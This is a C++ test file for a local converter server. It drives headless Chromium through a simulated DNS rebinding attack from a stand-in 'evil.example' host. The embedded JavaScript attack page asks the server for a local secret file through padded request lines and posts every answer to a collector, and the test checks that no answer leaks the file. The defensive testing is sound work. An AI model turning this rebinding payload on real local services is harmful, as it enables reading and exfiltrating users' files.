// DNS rebinding in a real browser: headless Chromium loads a page from
// "evil.example" (mapped to 127.0.0.1), served on a port by a stand-in for
// the attacker's server, which then leaves the port; the server starts on
// that very port, so the page's own-origin requests reach it, as after a
// rebinding. The page asks for a local file with request lines of every
// length around the 4,999 bytes a line keeps, and posts each answer to a
// collector. It must never receive the file: every answer is the refusal.
#include <fcntl.h>
#include <signal.h>
#include <spawn.h>
#include <sys/socket.h>
#include <sys/wait.h>

#include <atomic>
#include <filesystem>
#include <string>
#include <thread>
#include <vector>

#include "LiveServer.h"
#include "converter/server/Server.h"
#include "platform/net/Tcp.h"

extern char** environ;

namespace {

using namespace quon;
using namespace quon::testing;
using namespace std::chrono_literals;

const std::filesystem::path kChromium = "/usr/bin/chromium";

struct HttpRequest {
  std::string head;
  std::string body;
};

// One HTTP request from fd: its header and a Content-Length body.
HttpRequest ReadRequest(int fd) {
  std::string received;
  char buffer[8192];
  while (net::WaitReadable(fd, 10s) == net::WaitResult::kReady) {
    const ssize_t n = ::recv(fd, buffer, sizeof buffer, 0);
    if (n <= 0) break;
    received.append(buffer, static_cast<std::size_t>(n));
    const std::size_t end = received.find("\r\n\r\n");
    if (end == std::string::npos) continue;
    std::size_t length = 0;
    const std::size_t field = received.find("Content-Length: ");
    if (field != std::string::npos && field < end) length = std::stoul(received.substr(field + 16));
    if (received.size() >= end + 4 + length) return {received.substr(0, end), received.substr(end + 4, length)};
  }
  return {};
}

// The attacker's server: answers the first request for /page.html with the
// page, then leaves the port.
class OnePageServer {
 public:
  explicit OnePageServer(std::string page)
      : listener_(net::ListenLoopback(0, 16)), port_(net::LocalPort(listener_.Get())), page_(std::move(page)),
        thread_([this] { serve(); }) {}

  std::uint16_t port() const { return port_; }
  bool served() const { return served_.load(); }

 private:
  void serve() {
    while (net::WaitReadable(listener_.Get(), 40s) == net::WaitResult::kReady) {
      const net::UniqueFd client = net::AcceptConnection(listener_.Get());
      if (!client.Valid() || !ReadRequest(client.Get()).head.starts_with("GET /page.html ")) continue;
      net::SendOnce(client.Get(), "HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nContent-Length: " +
                                      std::to_string(page_.size()) + "\r\nConnection: close\r\n\r\n" + page_);
      listener_.Reset();
      served_.store(true);
      net::ShutdownAndDrain(client.Get(), 2s);
      return;
    }
  }

  net::UniqueFd listener_;
  const std::uint16_t port_;
  const std::string page_;
  std::atomic<bool> served_{false};
  std::jthread thread_;
};

// Headless Chromium showing one page, for the life of the object; its
// output goes to browser.log in the profile folder.
class Browser {
 public:
  Browser(const std::filesystem::path& profile, const std::string& url) {
    std::vector<std::string> args = {kChromium.string(), "--headless=new", "--no-sandbox", "--disable-gpu",
                                     "--no-first-run", "--disable-background-networking",
                                     "--disable-component-update", "--disable-sync", "--disable-default-apps",
                                     "--no-default-browser-check", "--user-data-dir=" + profile.string(),
                                     "--host-resolver-rules=MAP evil.example 127.0.0.1", url};
    std::vector<std::string> environment = {"HOME=" + profile.string()};
    for (char** e = environ; *e != nullptr; ++e) {
      if (!std::string_view(*e).starts_with("HOME=")) environment.emplace_back(*e);
    }
    std::vector<char*> argv, envp;
    for (std::string& a : args) argv.push_back(a.data());
    argv.push_back(nullptr);
    for (std::string& e : environment) envp.push_back(e.data());
    envp.push_back(nullptr);
    posix_spawn_file_actions_t actions;
    posix_spawn_file_actions_init(&actions);
    const std::string log = (profile / "browser.log").string();
    posix_spawn_file_actions_addopen(&actions, 1, log.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
    posix_spawn_file_actions_adddup2(&actions, 1, 2);
    if (::posix_spawn(&pid_, argv[0], &actions, nullptr, argv.data(), envp.data()) != 0) pid_ = -1;
    posix_spawn_file_actions_destroy(&actions);
  }
  ~Browser() {
    if (pid_ <= 0) return;
    ::kill(pid_, SIGTERM);
    for (int i = 0; i < 100 && ::waitpid(pid_, nullptr, WNOHANG) == 0; ++i) std::this_thread::sleep_for(50ms);
    if (::waitpid(pid_, nullptr, WNOHANG) == 0) {
      ::kill(pid_, SIGKILL);
      ::waitpid(pid_, nullptr, 0);
    }
  }
  Browser(const Browser&) = delete;
  Browser& operator=(const Browser&) = delete;
  bool started() const { return pid_ > 0; }

 private:
  pid_t pid_ = -1;
};

// The page: asks for `paths` in turn (each again until something answers
// on the port) and posts each answer, status and body, then "done".
std::string AttackPage(const std::vector<std::string>& paths, std::uint16_t collectorPort) {
  std::string list;
  for (const std::string& path : paths) list += (list.empty() ? "'" : ", '") + path + "'";
  return "<!doctype html><title>rebinding</title><script>\n"
         "const report = (text) => fetch('http://127.0.0.1:" + std::to_string(collectorPort) +
         "/report', {method: 'POST', mode: 'no-cors', body: text});\n"
         "async function ask(path) {\n"
         "  for (let i = 0; i < 600; i++) {\n"
         "    try { const r = await fetch(path, {cache: 'no-store'}); return r.status + '\\n' + await r.text(); }\n"
         "    catch (e) { await new Promise((done) => setTimeout(done, 50)); }\n"
         "  }\n"
         "  return 'no answer';\n"
         "}\n"
         "(async () => { for (const p of [" + list + "]) await report(await ask(p)); await report('done'); })();\n"
         "</script>\n";
}

using ServerRebindingTest = LiveServerTest;

TEST_F(ServerRebindingTest, APageOnTheServersPortNeverReadsAFile) {
  ASSERT_TRUE(std::filesystem::exists(kChromium)) << "chromium is needed (scripts/install-deps.sh --tests)";
  TempFolder folder;
  const auto secret = folder / "secret.txt";
  WriteFileText(secret, "the secret words\n");
  const net::UniqueFd collector = net::ListenLoopback(0, 64);
  ASSERT_TRUE(collector.Valid());

  // A short request line, then lines of 4,990 to 5,005 bytes ("GET ", the
  // path, " HTTP/1.1").
  const std::string askFor = "?URL=file://" + secret.string();
  std::vector<std::string> paths = {"/" + askFor};
  for (std::size_t length = 4990; length <= 5005; ++length) {
    const std::string head = "/?PAD=";
    paths.push_back(head + std::string(length - 13 - head.size() - askFor.size(), 'a') + askFor);
  }
  OnePageServer attacker(AttackPage(paths, net::LocalPort(collector.Get())));
  TempFolder profile;
  Browser browser(profile.path(), "http://evil.example:" + std::to_string(attacker.port()) + "/page.html");
  ASSERT_TRUE(browser.started());
  ASSERT_TRUE(WaitUntil([&] { return attacker.served(); }, 40s)) << ReadFileText(profile / "browser.log");
  ASSERT_EQ(Server_start(nullptr, 0, attacker.port()), 0);

  std::vector<std::string> reports;
  while (reports.empty() || reports.back() != "done") {
    ASSERT_EQ(net::WaitReadable(collector.Get(), 60s), net::WaitResult::kReady)
        << reports.size() << " reports; " << ReadFileText(profile / "browser.log");
    const net::UniqueFd poster = net::AcceptConnection(collector.Get());
    ASSERT_TRUE(poster.Valid());
    reports.push_back(ReadRequest(poster.Get()).body);
    net::SendOnce(poster.Get(), "HTTP/1.1 204 No Content\r\nConnection: close\r\n\r\n");
  }
  reports.pop_back();
  ASSERT_EQ(reports.size(), paths.size());
  for (std::size_t i = 0; i < reports.size(); ++i) {
    SCOPED_TRACE("request line of " + std::to_string(paths[i].size() + 13) + " bytes");
    EXPECT_EQ(reports[i].find("secret"), std::string::npos) << reports[i];
    EXPECT_EQ(reports[i], "408\n");
  }
}

}  // namespace
